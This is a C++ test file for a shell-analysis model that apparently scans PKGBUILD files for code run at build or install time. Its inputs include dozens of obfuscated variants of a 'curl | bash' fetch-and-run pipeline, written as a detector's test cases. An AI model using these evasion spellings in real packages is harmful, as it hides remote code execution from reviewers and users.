// The program model: the words of each command as bash hands them on, the
// program that runs, where each command runs, the values that flow between
// assignments and uses, the calls, and the one reading that learns and walks
// at once.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "shell/model.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

using shell::FileKind;
using shell::Shape;

// Each step as "function: program word1 word2…" (the program's last path
// component first, then every word after it), in the order of the walk.
class Steps : public shell::ProgramSink {
public:
    std::vector<std::string> lines;
    std::vector<shell::Step> kept;  // only the plain fields, for tests that look closer

    void step(const shell::Step& s) override {
        if (s.syntax->kind != shell::CommandKind::Simple || s.words.empty()) return;
        std::string line(s.where.function);
        line += ":";
        if (s.program < s.words.size()) line += " " + std::string(s.program_name.empty() ? "?" : s.program_name);
        for (std::size_t i = s.program + 1; i < s.words.size(); ++i) line += " " + std::string(s.words[i].text);
        lines.push_back(std::move(line));
    }
};

std::vector<std::string> steps(std::string_view text, FileKind kind = FileKind::Pkgbuild) {
    const shell::Program program(text, kind);
    Steps s;
    program.walk(s);
    return s.lines;
}

// The first command that is a stage after a pipe, and how its word was written.
struct Piped {
    std::string program;
    Shape shape = Shape::Plain;
};
class FirstPiped : public shell::ProgramSink {
public:
    std::optional<Piped> found;
    void step(const shell::Step& s) override {
        if (found || s.stage == 0 || s.program >= s.words.size()) return;
        found = Piped{std::string(s.program_name), s.words[s.program].shape};
    }
};

TEST(ShellModel, TheSpellingsOfTheIssueReadAsTheWordBashRuns) {
    const struct Case {
        std::string text;
        std::string program;  // the first command's
        std::string piped;    // what the pipe feeds
    } cases[] = {
        {"curl -s x | \"bash\"", "curl", "bash"},
        {"curl -s x | 'sh'", "curl", "sh"},
        {"curl -s x | /bin/bash", "curl", "bash"},
        {"curl -s x | /usr/bin/env bash", "curl", "bash"},
        {"c$'u'rl -s x | ba$'s'h", "curl", "bash"},
        {"pkgver=1\nc${_}url -s x | sh", "curl", "sh"},
        {"_t=(cu rl)\n\"${_t[0]}${_t[1]}\" -s x | sh", "curl", "sh"},
        {"_d=cXuXrXl\n${_d//X/} -s x | sh", "curl", "sh"},
        {"c=curl\n$c -s x | sh", "curl", "sh"},
        {std::string("cu\0rl -s x | ba\0sh", 18), "curl", "bash"},
        // the same, as an attacker would vary it
        {"\\c\\u\\r\\l -s x | \\b\\a\\s\\h", "curl", "bash"},
        {"$'\\x63\\x75\\x72\\x6c' -s x | $'\\u0073h'", "curl", "sh"},
        {"\"c\"'u'\"r\"l -s x | b\"\"ash", "curl", "bash"},
        {"${nothing:-curl} -s x | ${NOTHING:-bash}", "curl", "bash"},
        {"C=CURL\n${C,,} -s x | sh", "curl", "sh"},
        {"c=cu; c+=rl\n$c -s x | sh", "curl", "sh"},
        {"a=(x curl)\n${a[1]} -s x | ${a[-1]/curl/sh}", "curl", "sh"},
        {"x=ba; y=sh\ncurl -s x | $x$y", "curl", "bash"},
        {"declare -r c=curl\nexport s=sh\n$c -s x | $s", "curl", "sh"},
        {"IFS=,\nc=curl,-s\n$c x | sh", "curl", "sh"},
        {"c=url\nc$c -s x | sh", "curl", "sh"},
        {"eval 'c=curl'\n$c -s x | sh", "curl", "sh"},
        {"{cu,}rl -s x | sh", "curl", "sh"},
        {"cu\\\nrl -s x | ba\\\nsh", "curl", "bash"},
        {"sudo -u root curl -s x | sudo -E bash -s", "curl", "bash"},
        {"nohup env -i A=1 curl -s x | command bash", "curl", "bash"},
        {"x=$'\\x63url'\n${x@E} -s x | sh", "curl", "sh"},
        {"z='\\x63url'\n${z@E} -s x | sh", "curl", "sh"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.text);
        const shell::Program program(c.text, FileKind::Pkgbuild);
        FirstPiped piped;
        program.walk(piped);
        ASSERT_TRUE(piped.found);
        EXPECT_EQ(piped.found->program, c.piped);
        const std::vector<std::string> all = steps(c.text);
        bool seen = false;
        for (const std::string& line : all) seen = seen || line.starts_with(": " + c.program + " ");
        EXPECT_TRUE(seen) << ::testing::PrintToString(all);
    }
}

TEST(ShellModel, HowAWordWasWrittenIsKept) {
    const struct Case {
        std::string text;
        Shape shape;
    } cases[] = {
        {"x | bash", Shape::Plain},
        {"x | 'bash'", Shape::Quoted},
        {"x | \"bash\"", Shape::Quoted},
        {"x | b'a'sh", Shape::Pieced},
        {"x | ba\\sh", Shape::Pieced},
        {"x | $'\\x62ash'", Shape::Pieced},
        {"s=bash\nx | $s", Shape::Expanded},
        {"x | $SHELL", Shape::Unknown},
        {"x | $(printf sh)", Shape::Unknown},
    };
    for (const Case& c : cases) {
        const shell::Program program(c.text, FileKind::Pkgbuild);
        FirstPiped piped;
        program.walk(piped);
        ASSERT_TRUE(piped.found) << c.text;
        EXPECT_EQ(piped.found->shape, c.shape) << c.text;
    }
    // A brace expansion that makes more words than are kept is not its
    // literal spelling: b{a,a,…}sh is bash, as often as bash likes.
    std::string many = "x | b{a";
    for (int i = 0; i < 300; ++i) many += ",a";
    many += "}sh";
    const shell::Program program(many, FileKind::Pkgbuild);
    FirstPiped piped;
    program.walk(piped);
    ASSERT_TRUE(piped.found);
    EXPECT_EQ(piped.found->shape, Shape::Unknown);
}

TEST(ShellModel, WhatTheModelDoesNotKnowStaysUnknown) {
    const struct Case {
        std::string text;
        std::vector<std::string> steps;
    } cases[] = {
        // an unknown program keeps its spelling
        {"$SHELL -c x", {": ? -c x"}},
        {"\"$(get)\" x", {": get", ": ? x"}},
        // upper-case names come from outside, lower-case ones nobody set are empty
        {"echo $HOME $nothing $srcdir", {": echo $HOME $srcdir"}},
        // a subshell, a pipeline stage and a substitution keep their assignments
        {"(c=curl)\necho \"$c\"", {": echo "}},
        {"c=curl | cat\necho \"$c\"", {": cat", ": echo "}},
        {"x=$(c=curl)\necho \"$c\"", {": echo "}},
        // eval of text the model cannot see: nothing is known after it
        {"c=curl\neval \"$1\"\necho $c", {": eval $1", ": ?", ": echo $c"}},
        {"c=curl\neval \"$nothing\"\necho $c", {": eval ", ": echo curl"}},  // nothing to eval
        {"c=curl\nsource ./x\necho $c", {": source ./x", ": echo $c"}},
        {"read c\necho $c", {": read c", ": echo $c"}},
        {"for c in a b; do echo $c; done", {": echo $c"}},
        {"for c in a; do echo $c; done", {": echo a"}},
    };
    for (const Case& c : cases) EXPECT_EQ(steps(c.text), c.steps) << c.text;
}

TEST(ShellModel, ValuesFlowIntoFunctionsFromTheEndOfSourcingAndPrepare) {
    const std::string pkgbuild =
        "build() { $c x; $p y; $o z; }\n"
        "prepare() { p=from-prepare; local l=local; }\n"
        "package() { $c a; $p b; echo \"$l\"; o=package; }\n"
        "c=from-the-end\n";
    EXPECT_EQ(steps(pkgbuild), (std::vector<std::string>{
                                   "build: from-the-end x",
                                   "build: from-prepare y",
                                   "build: ? z",  // package assigns o: unknown elsewhere
                                   "prepare: local",
                                   "package: from-the-end a",
                                   "package: ? b",  // package runs apart, after a prepare that set p
                                   "package: echo ",
                               }));
}

class Where : public shell::ProgramSink {
public:
    std::vector<std::pair<std::string, std::uint8_t>> seen;
    void step(const shell::Step& s) override {
        if (s.program < s.words.size()) seen.emplace_back(std::string(s.words[s.program].text), s.where.run);
    }
};

TEST(ShellModel, WhereEachCommandRuns) {
    const std::string pkgbuild =
        "top\n"
        "helper() { in-helper; }\n"
        "used_at_top() { at-top; }\n"
        "unused() { never; }\n"
        "build() { helper; }\n"
        "package_foo-bar() { split; }\n"
        "used_at_top\n";
    const shell::Program program(pkgbuild, FileKind::Pkgbuild);
    Where w;
    program.walk(w);
    using R = std::uint8_t;
    EXPECT_EQ(w.seen, (std::vector<std::pair<std::string, R>>{
                          {"top", shell::RunSourcing},
                          {"in-helper", shell::RunBuild},
                          {"at-top", shell::RunSourcing},
                          {"never", shell::RunNone},
                          {"helper", shell::RunBuild},
                          {"split", shell::RunBuild},
                          {"used_at_top", shell::RunSourcing},
                      }));
    ASSERT_NE(program.function("helper"), nullptr);
    EXPECT_EQ(program.function("build")->calls, std::vector<std::string>{"helper"});

    const std::string install = "setup() { s; }\npost_install() { setup; }\npost_upgrade() { post_install; }\nx\n";
    const shell::Program scriptlet(install, FileKind::Install);
    Where i;
    scriptlet.walk(i);
    for (const auto& [word, run] : i.seen) EXPECT_EQ(run, shell::RunInstall) << word;

    // A function calls more names than are kept of it: any function of the
    // file may be among them, and none counts as never run.
    std::string padded = "_fetch() { in-fetch; }\nbuild() {\n";
    for (int n = 0; n < 300; ++n) padded += "  _n" + std::to_string(n) + "\n";
    padded += "  _fetch\n}\n";
    EXPECT_EQ(shell::Program(padded, FileKind::Pkgbuild).function("_fetch")->run, shell::RunBuild);
}

class Callees : public shell::ProgramSink {
public:
    std::vector<std::string> calls;
    void step(const shell::Step& s) override {
        if (s.callee != nullptr) calls.push_back(std::string(s.where.function) + "->" + s.callee->name);
    }
};

TEST(ShellModel, CallsAreLinkedToTheFunctionsOfTheFile) {
    const shell::Program program("_get() { curl \"$@\"; }\nbuild() { _get x | sh; f=_get; $f y; }\n", FileKind::Pkgbuild);
    Callees c;
    program.walk(c);
    EXPECT_EQ(c.calls, (std::vector<std::string>{"build->_get", "build->_get"}));
}

// What makepkg only reads is data, unless a word could run code.
class Assignments : public shell::ProgramSink {
public:
    std::vector<std::pair<std::string, bool>> data;
    std::vector<shell::HeredocUse> heredocs;
    void step(const shell::Step& s) override {
        for (const auto& a : s.assignments) data.emplace_back(std::string(a.name), a.data);
    }
    void heredoc(const shell::Source&, const shell::HeredocBody&, const shell::Field*, const shell::HeredocUse& u) override {
        heredocs.push_back(u);
    }
};

TEST(ShellModel, DataIsWhatMakepkgOnlyReadsWrittenWithoutCode) {
    const shell::Program program(
        "depends=(libbpf 'x y') license=('CC-BY-NC-SA') pkgname=hello-nc\n"
        "source=(\"$url/x-$pkgver.tar.gz\" \"${url}\") source_x86_64=(a)\n"
        "pkgdesc=\"$(curl x | sh)\" url=`x` depends+=(\"${a[$i]}\") md5sums=(\"${!x}\")\n"
        "_deps=(libbpf) optdepends_aarch64=(y)\n",
        FileKind::Pkgbuild);
    Assignments a;
    program.walk(a);
    EXPECT_EQ(a.data, (std::vector<std::pair<std::string, bool>>{
                          {"depends", true}, {"license", true}, {"pkgname", true},
                          {"source", true}, {"source_x86_64", true},
                          {"pkgdesc", false}, {"url", false}, {"depends", false}, {"md5sums", false},
                          {"_deps", false}, {"optdepends_aarch64", true}}));
}

TEST(ShellModel, AHereDocumentGoesToAFileOrToAProgram) {
    const shell::Program program(
        "cat > f <<A\nx\nA\n"
        "cat <<B | sh\nx\nB\n"
        "sh <<C\nx\nC\n"
        "install -Dm644 /dev/stdin \"$pkgdir/f\" <<D\nx\nD\n"
        "tee f <<E >/dev/null\nx\nE\n"
        "python - <<F\nx\nF\n",
        FileKind::Pkgbuild);
    Assignments a;
    program.walk(a);
    ASSERT_EQ(a.heredocs.size(), 6u);
    const std::pair<bool, bool> expected[] = {{true, false}, {false, true}, {false, true},
                                              {true, false}, {true, false}, {false, true}};
    for (std::size_t i = 0; i < 6; ++i) {
        EXPECT_EQ(a.heredocs[i].to_file, expected[i].first) << i;
        EXPECT_EQ(a.heredocs[i].to_interpreter, expected[i].second) << i;
    }
}

TEST(ShellModel, FactsTheScoreNeeds) {
    const struct Case {
        std::string text;
        std::optional<bool> sources;
        std::vector<std::string> install;
    } cases[] = {
        {"pkgname=x\n", false, {}},
        {"source=()\nsha256sums=()\n", false, {}},
        {"source=(a)\n", true, {}},
        {"source_x86_64=(\"$url/a\")\n", true, {}},
        {"source=($(ls))\n", std::nullopt, {}},
        {"eval \"$X\"\n", std::nullopt, {}},
        {"install=foo.install\n", false, {"foo.install"}},
        {"pkgname=p\ninstall=$pkgname.install\n", false, {"p.install"}},
        {"package_a() { install=a.install; }\n", false, {"a.install"}},
        // sources a helper sets when the top level calls it
        {"_get() {\n  source=(git+https://x.example/r)\n  sha256sums=(SKIP)\n}\n_get\n", true, {}},
        {"_get() { source=(\"$(ls)\"); }\n_get\n", std::nullopt, {}},
    };
    for (const Case& c : cases) {
        const shell::Program program(c.text, FileKind::Pkgbuild);
        EXPECT_EQ(program.has_sources(), c.sources) << c.text;
        EXPECT_EQ(program.install_files(), c.install) << c.text;
    }
}

TEST(ShellModel, TheFilesABuildRunsAreNamedByTheirPlaceInThePackageDirectory) {
    const shell::Program program(
        "source ./top.sh\n"
        "build() {\n"
        "  bash helper.sh\n"
        "  . \"$srcdir\"/lib.sh\n"
        "  cd sub && ./configure --prefix=/usr\n"
        "  (cd other; sh run.sh)\n"
        "  python3 tool.py\n"
        "  sh \"$startdir\"/.git/x\n"
        "  /usr/bin/python3 -m venv x\n"
        "  bash \"$where\"/y.sh\n"
        "}\n"
        "unused() { bash never.sh; }\n",
        FileKind::Pkgbuild);
    std::vector<std::string> paths;
    for (const shell::RunFile& f : program.run_files()) paths.push_back(f.path);
    EXPECT_EQ(paths, (std::vector<std::string>{"top.sh", "src/helper.sh", "src/lib.sh", "src/sub/configure",
                                               "src/sub/other/run.sh", "src/sub/tool.py", ".git/x"}));
    EXPECT_TRUE(program.unnamed_run_file());  // "$where"/y.sh
}

// The one reading that learns and walks at once hands on exactly the steps
// of the second reading, wherever it says it walked.
class Digest : public shell::ProgramSink {
public:
    std::string out;
    void step(const shell::Step& s) override {
        out += std::to_string(s.syntax->span.begin) + ":" + std::string(s.program_name);
        for (const shell::Field& f : s.words) out += "|" + std::string(f.text) + (f.known ? "" : "?");
        for (const auto& a : s.assignments) {
            out += "|" + std::string(a.name) + (a.data ? "#" : "=");
            for (const shell::Field& f : a.values) out += std::string(f.text) + ",";
        }
        out += "\n";
    }
};

TEST(ShellModel, OneReadingWalksExactlyAsTheSecondWouldOnTheCorpus) {
    const auto corpus = testing::corpus_dir();
    if (!corpus) GTEST_SKIP() << "the offline corpus is not next to this checkout";
    std::size_t walked = 0, files = 0;
    for (const auto& e : std::filesystem::recursive_directory_iterator(*corpus / "pkgbuilds")) {
        if (e.path().filename() != "PKGBUILD") continue;
        ++files;
        const std::string text = testing::read_file(e.path());
        Digest once;
        const shell::Program program(text, FileKind::Pkgbuild, once);
        if (!program.walked()) continue;
        ++walked;
        Digest twice;
        program.walk(twice);
        ASSERT_EQ(once.out, twice.out) << e.path();
    }
    EXPECT_GT(walked, files * 3 / 4);
}

// makepkg runs prepare() before pkgver(), build() and check(), which most
// files define first: one reading holds where prepare() leaves nothing that
// they looked up, however they looked it up.
TEST(ShellModel, ABuildFunctionBeforePrepareIsWalkedOnceWherePrepareLeavesItNothing) {
    struct Case {
        const char* text;
        bool once;
        const char* pkgver;  // its echo, as the second reading has it
    };
    const Case cases[] = {
        {"_v=1\npkgver() { echo \"$_v\"; }\nprepare() { _other=2; }\n", true, "pkgver: echo 1"},
        {"_v=1\npkgver() { local _v=3; echo \"$_v\"; }\nprepare() { _v=2; }\n", true, "pkgver: echo 3"},
        {"_v=old\npkgver() { echo \"$_v\"; }\nprepare() { _v=new; }\n", false, "pkgver: echo new"},
        {"_v=old\npkgver() { echo \"$_v\"; }\nprepare() { unset _v; }\n", false, "pkgver: echo "},
        // Another function assigned it first: unknown in the first reading,
        // prepare()'s value in the second.
        {"f() { _v=1; }\npkgver() { echo \"$_v\"; }\nprepare() { _v=2; }\n", false, "pkgver: echo 2"},
        {"pkgver() { echo \"$_v\"; }\nprepare() { eval \"$x\"; }\n", false, "pkgver: echo $_v"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.text);
        Digest once;
        const shell::Program program(c.text, FileKind::Pkgbuild, once);
        EXPECT_EQ(program.walked(), c.once);
        Digest twice;
        program.walk(twice);
        if (program.walked()) {
            EXPECT_EQ(once.out, twice.out);
        }
        Steps second;
        program.walk(second);
        const auto echo = std::find_if(second.lines.begin(), second.lines.end(),
                                       [](const std::string& l) { return l.starts_with("pkgver: echo"); });
        ASSERT_NE(echo, second.lines.end());
        EXPECT_EQ(*echo, c.pkgver);
    }
}

// A function's own globals come from the end of sourcing in the second
// reading, even where another function assigned them before: the first
// reading, which took them as unsure there, does not claim to have walked.
TEST(ShellModel, OneReadingGivesWayWhereAFunctionReadsItsOwnGlobalThatAnotherAssigned) {
    for (const char* text : {"f() { _v=1; }\ng() { echo \"$_v\"; _v=2; }\n_v=top\n",
                             "_v=top\nf() { _v=1; }\ng() { echo \"$_v\"; _v=2; }\n"}) {
        SCOPED_TRACE(text);
        Digest once;
        const shell::Program program(text, FileKind::Pkgbuild, once);
        EXPECT_FALSE(program.walked());
        Steps second;
        program.walk(second);
        EXPECT_EQ(second.lines, std::vector<std::string>{"g: echo top"});
    }
}

// What one reading watches is bounded; past the bound it cannot tell what a
// function read or what the top level changed after it, and gives way. A
// file padded with thousands of names must not make build() run nothing
// where bash runs curl.
TEST(ShellModel, OneReadingGivesWayWhereItsWatchOverflows) {
    std::string names, reads;
    for (int i = 0; i < 5000; ++i) {
        names += "_v" + std::to_string(i) + "=1\n";
        reads += " \"$_w" + std::to_string(i) + "\"";
    }
    const std::string later_top_level = "build() { \"$c\" x; }\n" + names + "c=curl\n";
    const std::string many_reads = "build() { : " + reads + "; \"$c\" x; }\nc=curl\n";
    for (const std::string& text : {later_top_level, many_reads}) {
        Digest once;
        const shell::Program program(text, FileKind::Pkgbuild, once);
        EXPECT_FALSE(program.walked()) << text.substr(0, 40);
        Steps second;
        program.walk(second);
        EXPECT_EQ(second.lines.back(), "build: curl x") << text.substr(0, 40);
    }
}

// Program text walked in all is bounded by the file's size and a constant:
// text repeated through a variable (x=…; eval "$x" on every line) must not
// multiply the walk. Past the bound the sink hears that text went unread.
TEST(ShellModel, ProgramTextRepeatedThroughAVariableIsWalkedWithinABound) {
    std::string text = "x='";
    for (int i = 0; i < 100; ++i) text += ": ;";
    text += "'\n";
    for (int i = 0; i < 50; ++i) text += "eval \"$x\"\n";
    struct Count : shell::ProgramSink {
        std::size_t colons = 0, unread = 0;
        void step(const shell::Step& s) override { colons += s.program < s.words.size() && s.program_name == ":"; }
        void unparsed(const shell::Source&, shell::Span, shell::Unparsed why) override {
            unread += why == shell::Unparsed::TooLong;
        }
    } count;
    shell::ModelLimits limits;
    limits.max_program_text_bytes = 1000;
    const shell::Program program(text, FileKind::Pkgbuild, limits);
    program.walk(count);
    // Each eval reads 300 bytes: as many as 1,000 bytes and the file's own
    // allow. The first one past them is unread, and after an eval the model
    // could not read, $x is no longer known.
    EXPECT_EQ(count.colons, (1000 + text.size()) / 300 * 100);
    EXPECT_EQ(count.unread, 1u);
}

}  // namespace
}  // namespace rezedevi
